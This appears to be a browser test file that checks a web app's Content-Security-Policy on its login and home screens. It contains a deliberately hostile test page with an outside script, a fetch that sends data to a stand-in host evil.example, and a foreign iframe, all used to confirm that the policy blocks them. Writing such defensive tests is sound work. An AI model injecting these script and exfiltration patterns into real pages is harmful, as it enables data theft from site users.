// The browser side of the security checks: every local screen carries its Content-Security-Policy, the
// policy is in force on server pages (their inline handlers work, outside scripts, connections and frames
// are refused), and nothing of the session reaches the plain store's readable keys.
import { callHook, readGlobal } from './harness';
import { describe, expect, it as rig } from './rig';

const EVIL = 'https://evil.example';
const ATTACK_PAGE =
  `<p id="uji-csp">halaman</p><script src="${EVIL}/x.js"></script>` +
  `<button type="button" id="tombol-sebaris" onclick="document.getElementById('uji-csp').textContent = 'jalan'">Uji</button>` +
  `<script>fetch('${EVIL}/bocor?data=1').catch(function () { document.getElementById('uji-csp').dataset.fetch = 'ditolak'; });</script>` +
  `<iframe id="bingkai" src="${EVIL}/bingkai.html"></iframe>`;

const it = rig.override({ serverOptions: { extraPages: { uji_csp: ATTACK_PAGE } } });

describe('Content-Security-Policy in the browser', () => {
  it.for(['index.html', 'login.html', 'forget-password.html', 'home.html'])(
    '%s carries the policy before any script',
    async (screen, { server }) => {
      const answer = await fetch(`${server.url}/${screen}`);
      const html = await answer.text();
      const meta = html.search(/<meta http-equiv="Content-Security-Policy"/i);
      expect(meta).toBeGreaterThan(-1);
      const script = html.search(/<script\b/i);
      if (script !== -1) expect(meta).toBeLessThan(script);
    },
  );

  it('refuses an outside script, connection and frame in a server page, while its inline handler works', async ({
    server,
    home,
  }) => {
    const outside: string[] = [];
    const app = await home(server, {
      connected: false,
      async prepare(current) {
        await current.context.route(`${EVIL}/**`, (route) => {
          outside.push(route.request().url());
          return route.fulfill({
            status: 200,
            contentType: 'text/javascript',
            body: 'window.injected = true;',
          });
        });
        await current.context.addInitScript(() => {
          const seen: string[] = [];
          Object.assign(window, { cspViolations: seen });
          document.addEventListener('securitypolicyviolation', (event) =>
            seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
          );
        });
      },
    });
    const { page } = app;
    await callHook(page, 'buka', 'uji_csp');
    await page.locator('#uji-csp').waitFor();
    await page.click('#tombol-sebaris');
    await page.locator('#uji-csp', { hasText: 'jalan' }).waitFor();
    await page.locator('#uji-csp[data-fetch="ditolak"]').waitFor({ state: 'attached' });
    const violations = async () => (await readGlobal(page, 'cspViolations')) ?? [];
    await expect
      .poll(async () => (await violations()).map((line) => line.split(' ')[0]).sort())
      .toEqual(['connect-src', 'frame-src', 'script-src-elem']);
    expect((await violations()).every((line) => line.includes('evil.example'))).toBe(true);
    expect(await readGlobal(page, 'injected')).toBeUndefined();
    expect(outside).toEqual([]);
  });
});
